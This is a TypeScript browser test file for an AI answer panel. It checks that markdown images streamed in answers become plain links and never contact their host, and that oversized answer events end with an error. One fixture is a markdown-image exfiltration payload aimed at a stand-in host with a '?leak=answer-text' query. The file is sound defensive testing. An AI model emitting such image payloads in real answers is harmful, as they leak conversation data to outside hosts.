import type { Page, Route } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { answerFault } from '../tools/dev-backend/rest/answer-routes.ts';
import { EventBlockTooLargeError } from '../ui/state/backend/event-stream-blocks.ts';
import type { DevBackend } from '../tools/dev-backend/server.ts';
import { fileURLToPath } from 'node:url';
import { fakeMediaFlags, startUiHost, type InProcessHost } from './chromium-host.ts';
import { saveScreenshots } from './screenshots.ts';
import { useSyntheticDisplayCapture } from './test-page/synthetic-display-capture.ts';
import { signInAndOpen, startRecording } from './ui-app.ts';

const fixturePath = fileURLToPath(new URL('./fixtures/interview-question.wav', import.meta.url));

let backend: DevBackend;
let run: InProcessHost;
let page: Page;

beforeAll(async () => {
  ({ backend, run } = await startUiHost({ extraChromiumFlags: fakeMediaFlags(fixturePath) }));
  page = run.page;
  await page.setViewportSize({ width: 420, height: 640 });
  await useSyntheticDisplayCapture(page);
  await signInAndOpen(page, '/');
  await startRecording(page);
}, 40_000);

afterAll(async () => {
  await run?.stop();
  await backend?.close();
});

describe('answers that carry hostile content', () => {
  it('an image loads from nowhere: it shows as a link to its address, and no host hears of it', async () => {
    const asked: string[] = [];
    await page.route('https://pixel.example.invalid/**', (route: Route) => {
      asked.push(route.request().url());
      return route.fulfill({ status: 204 });
    });
    backend.rest.faults.plan(
      'POST /v1/answer',
      answerFault({
        chunks: [
          'Here is the chart: ![revenue chart](https://pixel.example.invalid/p.png?leak=answer-text)\n\n',
          'and a bare one ![](https://pixel.example.invalid/bare.png). Done.',
        ],
      }),
    );
    await page.click('[data-header-quick]');
    await expect
      .poll(() => page.textContent('[data-answer-panel] .answer-markdown'), { timeout: 10_000 })
      .toContain('Done.');
    const links = await page.$$eval('[data-answer-panel] .answer-markdown a', (anchors) =>
      anchors.map((anchor) => [anchor.textContent, anchor.getAttribute('href')]),
    );
    expect(links).toEqual([
      ['revenue chart', 'https://pixel.example.invalid/p.png?leak=answer-text'],
      ['https://pixel.example.invalid/bare.png', 'https://pixel.example.invalid/bare.png'],
    ]);
    expect(await page.$('[data-answer-panel] img')).toBeNull();
    await new Promise((resolve) => setTimeout(resolve, 200));
    expect(asked).toEqual([]);
    await saveScreenshots(page, 'answer-image-as-link', {
      height: 640,
      restore: { width: 420, height: 640 },
    });
    await page.unrouteAll();
  });

  it('an answer event past 1 MiB ends the answer with a clear error, keeping the text before it', async () => {
    backend.rest.faults.plan(
      'POST /v1/answer',
      answerFault({ chunks: ['Partial answer.', 'x'.repeat(2 * 1024 * 1024)] }),
    );
    await page.click('[data-header-quick]');
    const message = new EventBlockTooLargeError().message;
    await expect
      .poll(() => page.textContent('[data-answer-panel] .answer-markdown'), { timeout: 10_000 })
      .toContain(message);
    const text = (await page.textContent('[data-answer-panel] .answer-markdown')) ?? '';
    expect(text).toContain('Partial answer.');
    expect(text).not.toContain('xxxx');
  });
});
